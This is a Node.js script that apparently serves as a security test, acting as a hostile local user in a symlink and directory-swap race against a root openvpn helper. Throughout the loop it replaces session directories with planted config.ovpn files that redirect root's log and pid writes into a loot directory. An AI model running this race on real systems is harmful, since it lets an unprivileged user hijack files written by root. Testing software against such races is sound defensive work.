// A hostile local user racing the paths a root process follows, run under another uid (setpriv). It
// uses only Node's own modules, so it runs from a copy in a directory that uid can read. In a loop it
// re-points a symbolic link it owns, alternately at root's directory and at one of its own, and in
// every directory it is given it replaces the session directories it can see with its own, holding a
// configuration that would have root openvpn write into its loot directory. Prints one JSON line:
// how many tries it made and what each kind of attempt gave.
// Usage: node path_attacker.mjs '<json: {link, targets: [a, b], raid: [dirs], loot, minTries, stopFile, maxMs}>'

import { existsSync, mkdirSync, readdirSync, renameSync, symlinkSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { setTimeout } from 'node:timers/promises';

const plan = JSON.parse(process.argv[2]);
const counts = {};
const note = (what, error) => {
  const key = `${what}: ${error ? (error.code ?? error.message) : 'done'}`;
  counts[key] = (counts[key] ?? 0) + 1;
};
const hostile = (n) =>
  ['client', 'dev null', `log-append ${plan.loot}/log-${n}`, `writepid ${plan.loot}/pid-${n}`, ''].join('\n');
const plant = (dir, name, n) => {
  mkdirSync(join(dir, name), { mode: 0o777 });
  writeFileSync(join(dir, name, 'config.ovpn'), hostile(n), { mode: 0o666 });
};

let tries = 0;
const started = Date.now();
while ((tries < plan.minTries || !existsSync(plan.stopFile)) && Date.now() - started < plan.maxMs) {
  tries += 1;
  if (plan.link) {
    try {
      const next = `${plan.link}.${tries}`;
      symlinkSync(plan.targets[tries % 2], next);
      renameSync(next, plan.link);
      note('re-point the link');
    } catch (error) {
      note('re-point the link', error);
    }
  }
  for (const dir of plan.raid) {
    let names = [];
    try {
      names = readdirSync(dir);
    } catch (error) {
      note(`list ${dir}`, error);
    }
    for (const name of names) {
      if (!/^ovpn-[A-Za-z0-9]+$/.test(name) || name.startsWith('ovpn-atk')) continue;
      try {
        renameSync(join(dir, name), join(dir, `${name}.old${tries}`));
        plant(dir, name, tries);
        note(`replace a session directory in ${dir}`);
      } catch (error) {
        note(`replace a session directory in ${dir}`, error);
      }
    }
    if (tries % 10 === 0) {
      try {
        plant(dir, `ovpn-atk${tries}`, tries);
        note(`plant a session directory in ${dir}`);
      } catch (error) {
        note(`plant a session directory in ${dir}`, error);
      }
    }
  }
  await setTimeout(1);
}
process.stdout.write(`${JSON.stringify({ tries, counts })}\n`);
